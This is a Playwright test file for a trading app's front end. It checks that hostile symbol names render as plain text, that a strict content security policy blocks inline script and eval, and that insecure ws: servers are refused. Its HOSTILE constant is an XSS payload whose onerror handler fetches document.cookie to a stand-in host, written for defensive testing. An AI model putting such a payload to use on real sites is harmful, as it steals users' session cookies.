/*
 * Drives the app in a browser against the simulated broker and checks what the page refuses to do:
 * treat a symbol name as markup, run inline script, or sign in through an unencrypted socket on
 * another machine. Each test calls watch before it opens the page or signs in, because the
 * violation recorder is an init script that only affects documents loaded later. The listeners
 * then fill one Watch object while the test acts, and the assertions read it afterwards. Policy
 * violations are kept inside the page instead, so they are fetched through violations and start
 * empty in each new document.
 */
import { expect, test, type Page } from '@playwright/test';
import {
  createDemoAccountViaApi,
  DEMO_SERVER,
  SIM_BASE,
  field,
  signInOnDemoServer,
  simControl,
  simReceived,
  topPage,
  uniqueStamp,
} from './helpers';

/**
 * Only its origin is used, to tell the app's own requests from foreign ones, so APP_PORT has to
 * match the port the app is served on.
 */
const APP_BASE = `http://127.0.0.1:${process.env.APP_PORT ?? 4173}`;

// A symbol name that would run script and send the page's secrets away if it were parsed as HTML.
const HOSTILE =
  'EURUSD<img src=x onerror="window.__pwned=1;fetch(\'https://steal.invalid/\'+document.cookie)">';

interface Watch {
  foreign: string[];
  /**
   * Lists every socket the page opens, the broker's included, so it is empty only when no
   * connection was tried at all.
   */
  sockets: string[];
  consoleCsp: string[];
}

/** Records CSP violations in the page, and every request or socket that leaves for another origin. */
async function watch(page: Page): Promise<Watch> {
  const w: Watch = { foreign: [], sockets: [], consoleCsp: [] };
  // Origins are compared whole, so the same host on another port counts as foreign.
  const allowed = new Set([new URL(SIM_BASE).origin, new URL(APP_BASE).origin]);
  // Runs in each new document ahead of the page's own scripts, so violations during loading are
  // caught too.
  await page.addInitScript(() => {
    const seen: string[] = [];
    (window as unknown as { __csp: string[] }).__csp = seen;
    document.addEventListener('securitypolicyviolation', (e) =>
      seen.push(`${e.violatedDirective} ${e.blockedURI}`),
    );
  });
  page.on('request', (r) => {
    // These stay inside the browser, and a data: URL has the origin "null", which would otherwise
    // be listed as foreign.
    if (r.url().startsWith('data:') || r.url().startsWith('blob:')) return;
    if (!allowed.has(new URL(r.url()).origin)) w.foreign.push(r.url());
  });
  page.on('websocket', (s) => w.sockets.push(s.url()));
  page.on('console', (m) => {
    if (/Content Security Policy/i.test(m.text())) w.consoleCsp.push(m.text());
  });
  return w;
}

/**
 * Gives undefined when watch was not set up before the page loaded, and a comparison with an empty
 * array then fails instead of passing unnoticed.
 */
const violations = (page: Page) => page.evaluate(() => (window as unknown as { __csp: string[] }).__csp);

test('a symbol name carrying markup is shown as text in the new-order symbol picker and runs nothing', async ({
  page,
}) => {
  const w = await watch(page);
  await signInOnDemoServer(page);

  await simControl('push', {
    frame: {
      type: 'PRICE_BATCH_UPDATE',
      prices: { [HOSTILE]: { bid: 1.1, ask: 1.1002, high: 1.2, low: 1.0, spread: 2 } },
    },
  });
  // The exact match matters: the pushed name also begins with EURUSD.
  await page.getByText('EURUSD', { exact: true }).first().tap();
  await page.getByText('New Order', { exact: true }).tap();
  await page.getByRole('button', { name: 'Choose symbol' }).tap();

  const sheet = page.locator('ion-modal').last();
  // Parsed as HTML, the name would leave only "EURUSD" as text, so finding the whole string shows
  // that the tag stayed plain characters.
  await expect(sheet.getByText(HOSTILE, { exact: true })).toBeVisible();
  await page.screenshot({ path: test.info().outputPath('symbol-picker.png') });
  // Give an image error handler time to have run, had one been made.
  await page.waitForTimeout(500);

  expect(await page.evaluate(() => (window as unknown as { __pwned?: unknown }).__pwned)).toBeUndefined();
  // Catches markup that was parsed but whose handler the policy blocked; __pwned would be unset in
  // that case as well.
  expect(await page.locator('img[src="x"]').count()).toBe(0);
  expect(w.foreign).toEqual([]);
  expect(await violations(page)).toEqual([]);
  expect(w.consoleCsp).toEqual([]);
});

test('the built page carries a strict content security policy, and sign-in and trading break none of it', async ({
  page,
}) => {
  const w = await watch(page);
  await signInOnDemoServer(page, await createDemoAccountViaApi('Security Policy'));

  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  // Turns "script-src 'self'; object-src 'none'" into a map from directive name to its values.
  // Without the meta tag the lookups below give undefined and the test fails.
  const directives = new Map(
    (policy ?? '').split(';').map((d) => {
      const [name, ...values] = d.trim().split(/\s+/);
      return [name ?? '', values.join(' ')] as const;
    }),
  );
  expect(directives.get('script-src')).toBe("'self'");
  expect(directives.get('object-src')).toBe("'none'");
  expect(directives.get('base-uri')).toBe("'none'");

  // A market order on the quotes page's road: opening, sending and the confirmation.
  await page.getByText('EURUSD', { exact: true }).first().tap();
  await page.getByText('New Order', { exact: true }).tap();
  await expect(page.getByRole('button', { name: 'Choose symbol' })).toContainText('EURUSD');
  await page.getByRole('button', { name: 'BUY BY MARKET' }).tap();
  await expect(page.locator('ion-toast').filter({ hasText: /Order placed! #\d+/ })).toBeVisible();
  // Has to come before the deliberate violations below, which land in the same list.
  expect(await violations(page)).toEqual([]);
  expect(w.consoleCsp).toEqual([]);

  // The policy is in force: inline script and eval are refused.
  const outcome = await page.evaluate(async () => {
    const s = document.createElement('script');
    s.textContent = 'window.__inline = 1';
    document.head.appendChild(s);
    const img = document.createElement('div');
    // "data:," is no valid image, so an error event follows and would run the handler if inline
    // handlers were allowed.
    img.innerHTML = '<img src="data:," onerror="window.__handler = 1">';
    document.body.appendChild(img);
    // The image error arrives asynchronously, so the flags are read only after a pause.
    await new Promise((r) => setTimeout(r, 200));
    img.remove();
    let evalRan = false;
    try {
      // Where the policy forbids eval this call throws, and the catch turns that into false.
      evalRan = (0, eval)('true') === true;
    } catch {
      evalRan = false;
    }
    const win = window as unknown as { __inline?: unknown; __handler?: unknown };
    return { inline: win.__inline, handler: win.__handler, evalRan };
  });
  expect(outcome).toEqual({ inline: undefined, handler: undefined, evalRan: false });
  // Each entry starts with its directive. Other entries, such as one for the eval call, may be
  // present too.
  expect((await violations(page)).map((v) => v.split(' ')[0])).toEqual(
    expect.arrayContaining(['script-src-elem', 'script-src-attr']),
  );
});

test('a ws: server on another machine, added by hand, is refused with its message and no frame leaves', async ({
  page,
}) => {
  const w = await watch(page);
  await page.goto('/');
  await expect(page.getByTestId('server-row')).toBeVisible();
  await page.getByRole('button', { name: 'Find Your Broker' }).tap();
  await expect(topPage(page).getByText('Find Your Broker')).toBeVisible();
  await page.getByText('Add Server Manually').tap();
  const dialog = page.getByTestId('add-server-dialog');
  await expect(dialog).toBeVisible();
  await field(page, 'add-broker-name').fill('Plain Broker');
  await field(page, 'add-server-name').fill('Plain-Live');
  await field(page, 'add-ws-url').fill('ws://trade.plain-broker.invalid:8080/ws/1');
  await field(page, 'add-api-url').fill('http://trade.plain-broker.invalid:8080');
  await dialog.getByText('Add', { exact: true }).tap();
  await expect(page.getByTestId('server-row')).toContainText('Plain-Live');
  await expect(page.getByTestId('server-row')).not.toContainText(DEMO_SERVER);
  await expect(dialog).toHaveCount(0);
  await expect(topPage(page).getByTestId('login-button')).toBeVisible();

  const since = Date.now();
  // An account number of its own: other tests sign in to the simulator at the same time.
  const accountNumber = '7' + uniqueStamp().slice(-8);
  await field(page, 'account-field').fill(accountNumber);
  await field(page, 'password-field').fill('demo-pass-1');
  await expect(field(page, 'password-field')).toHaveValue('demo-pass-1');
  await page.getByTestId('login-button').tap();
  // At once, not after the 8 s sign-in time limit.
  await expect(page.getByTestId('login-error')).toHaveText('Insecure server address', { timeout: 2_000 });
  // An enabled button shows that the attempt has ended and is not still pending behind the
  // message.
  await expect(page.getByTestId('login-button')).toBeEnabled();
  await page.screenshot({ path: test.info().outputPath('insecure-server.png') });

  await page.waitForTimeout(4_000);
  expect(w.sockets).toEqual([]);
  expect(w.foreign).toEqual([]);
  const logins = await simReceived('LOGIN', since);
  // Also rules out that the credentials went to the simulator instead of the server that was
  // added.
  expect(logins.filter((l) => l.frame['accountNumber'] === accountNumber)).toEqual([]);
  // No retries either: the error stays and nothing connects.
  await expect(page.getByTestId('login-error')).toHaveText('Insecure server address');
});
